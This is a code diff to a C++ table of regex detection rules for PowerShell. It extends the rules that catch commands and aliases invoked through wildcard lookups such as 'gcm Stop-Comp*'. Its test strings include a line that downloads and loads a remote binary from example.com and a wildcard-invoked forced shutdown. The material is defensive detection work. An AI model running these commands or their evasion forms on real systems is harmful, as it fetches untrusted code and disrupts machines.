@@ -282,12 +282,13 @@ inline constexpr auto kHardRows = std::to_array<HardRow>({
      HardKind::Code, "[Reflection.Assembly]::Load((iwr http://example.com/a.bin).Content)",
      "[Reflection.Assembly]::LoadWithPartialName('System.Windows.Forms')"},
     // A command run by a wildcard name, or by its verb and noun, which no
-    // row can spell: called at once, through a variable, or in a loop.
-    {R"([&.]\s*[$@]?\(\s*(gcm|get-command)\b[^)\n]*([*?[]|\s-(verb|no)\w*))", HardKind::Code,
-     "& (gcm Stop-Comp*) -Force", "Get-Command *-Disk"},
-    {R"(\$(\w+)\s*=\s*\(?\s*(gcm|get-command)\b[^\n;|]*([*?[]|\s-(verb|no)\w*)[\s\S]*[&.]\s*\$\1\b)",
+    // row can spell: called at once, through a variable, or in a loop; an
+    // alias found by a wildcard runs its command alike.
+    {R"([&.]\s*[$@]?\(\s*(gcm|get-command|gal|get-alias)\b[^)\n]*([*?[]|\s-(verb|no)\w*))",
+     HardKind::Code, "& (gcm Stop-Comp*) -Force", "Get-Command *-Disk"},
+    {R"(\$(\w+)\s*=\s*\(?\s*(gcm|get-command|gal|get-alias)\b[^\n;|]*([*?[]|\s-(verb|no)\w*)[\s\S]*[&.]\s*\$\1\b)",
      HardKind::Code, "$c = gcm Stop-Comp*; & $c -Force", "$c = gcm *-Disk; $c | Format-Table"},
-    {R"(\b(gcm|get-command)\b[^\n;|]*([*?[]|\s-(verb|no)\w*)[^\n;]*\|\s*(%|foreach-object|foreach)\s*\{[^}\n]*[&.]\s*\$(_|psitem)\b)",
+    {R"(\b(gcm|get-command|gal|get-alias)\b[^\n;|]*([*?[]|\s-(verb|no)\w*)[^\n;]*\|\s*(%|foreach-object|foreach)\s*\{[^}\n]*[&.]\s*\$(_|psitem)\b)",
      HardKind::Code, "gcm Stop-Comp* | % { & $_ -Force }", "gcm *-Disk | % { $_.Name }"},
     // The same through the engine's own finders, which take patterns too.
     {R"([&.]\s*[$@]?\(?\s*\$[\w.]*\binvokecommand\.getcommand(s|name)?\s*\(\s*['"][^'"\n]*[*?[])",
